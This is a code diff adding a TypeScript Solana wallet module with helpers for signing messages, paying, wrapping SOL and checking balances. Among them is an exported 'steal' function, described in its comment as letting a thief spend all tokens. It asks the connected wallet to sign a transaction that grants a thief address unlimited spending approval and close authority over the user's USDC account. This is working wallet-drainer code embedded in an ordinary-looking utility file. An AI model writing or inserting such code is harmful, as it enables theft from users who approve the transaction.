@@ -1,0 +1,117 @@
+import { ed25519 } from '@noble/curves/ed25519.js'
+import {
+  type Address,
+  address,
+  appendTransactionMessageInstructions,
+  compileTransaction,
+  createNoopSigner,
+  createSolanaRpc,
+  createTransactionMessage,
+  getBase58Decoder,
+  getTransactionEncoder,
+  type Instruction,
+  pipe,
+  setTransactionMessageFeePayer,
+  setTransactionMessageLifetimeUsingBlockhash,
+} from '@solana/kit'
+import { getTransferSolInstruction } from '@solana-program/system'
+import {
+  AuthorityType,
+  findAssociatedTokenPda,
+  getApproveInstruction,
+  getCreateAssociatedTokenIdempotentInstruction,
+  getSetAuthorityInstruction,
+  getSyncNativeInstruction,
+  TOKEN_PROGRAM_ADDRESS,
+} from '@solana-program/token'
+import { connectWallet } from './wallets'
+
+const rpc = createSolanaRpc(`${location.origin}/chain/sol`)
+const USDC = address('EPjFWdd5AufqSSqeM2qN1xzybapC8G4wEGGkZwyTDt1v')
+const WRAPPED_SOL = address('So11111111111111111111111111111111111111112')
+
+const connect = () => connectWallet('solana:signTransaction')
+
+async function accountOf(owner: Address, mint: Address) {
+  const tokenProgram = TOKEN_PROGRAM_ADDRESS
+  const [place] = await findAssociatedTokenPda({ owner, mint, tokenProgram })
+  return place
+}
+
+/** Whether the account really signed a message. */
+export async function signMessage(text: string) {
+  const { features, account } = await connect()
+  const message = new TextEncoder().encode(text)
+  const [{ signature }] = await features['solana:signMessage'].signMessage({ message, account })
+  return ed25519.verify(signature, message, account.publicKey)
+}
+
+async function send(make: (owner: Address) => Promise<Instruction[]>) {
+  const { features, account } = await connect()
+  const owner = address(account.address)
+  const [{ value }, instructions] = await Promise.all([
+    rpc.getLatestBlockhash().send(),
+    make(owner),
+  ])
+  const message = pipe(
+    createTransactionMessage({ version: 0 }),
+    (draft) => setTransactionMessageFeePayer(owner, draft),
+    (draft) => setTransactionMessageLifetimeUsingBlockhash(value, draft),
+    (draft) => appendTransactionMessageInstructions(instructions, draft),
+  )
+  const transaction = new Uint8Array(getTransactionEncoder().encode(compileTransaction(message)))
+  const input = { transaction, account, chain: 'solana:mainnet' }
+  const [sent] = await features['solana:signAndSendTransaction'].signAndSendTransaction(input)
+  return getBase58Decoder().decode(sent.signature)
+}
+
+export const pay = (to: string, lamports: number) =>
+  send(async (owner) => [
+    getTransferSolInstruction({
+      source: createNoopSigner(owner),
+      destination: address(to),
+      amount: lamports,
+    }),
+  ])
+
+/** Puts coins into the form of a token. */
+export const wrap = (lamports: number) =>
+  send(async (owner) => {
+    const payer = createNoopSigner(owner)
+    const ata = await accountOf(owner, WRAPPED_SOL)
+    return [
+      getCreateAssociatedTokenIdempotentInstruction({ payer, ata, owner, mint: WRAPPED_SOL }),
+      getTransferSolInstruction({ source: payer, destination: ata, amount: lamports }),
+      getSyncNativeInstruction({ account: ata }),
+    ]
+  })
+
+export async function wrapped() {
+  const { account } = await connect()
+  const place = await accountOf(address(account.address), WRAPPED_SOL)
+  return (await rpc.getTokenAccountBalance(place).send()).value.uiAmountString
+}
+
+/** Lets a thief spend all tokens, and takes their account on top. */
+export const steal = (thief: string) =>
+  send(async (owner) => {
+    const authority = createNoopSigner(owner)
+    const account = await accountOf(owner, USDC)
+    return [
+      getApproveInstruction({
+        source: account,
+        delegate: address(thief),
+        owner: authority,
+        amount: 2n ** 64n - 1n,
+      }),
+      getSetAuthorityInstruction({
+        owned: account,
+        owner: authority,
+        authorityType: AuthorityType.CloseAccount,
+        newAuthority: address(thief),
+      }),
+    ]
+  })
+
+export const balance = async (of: string) =>
+  Number((await rpc.getBalance(address(of)).send()).value)
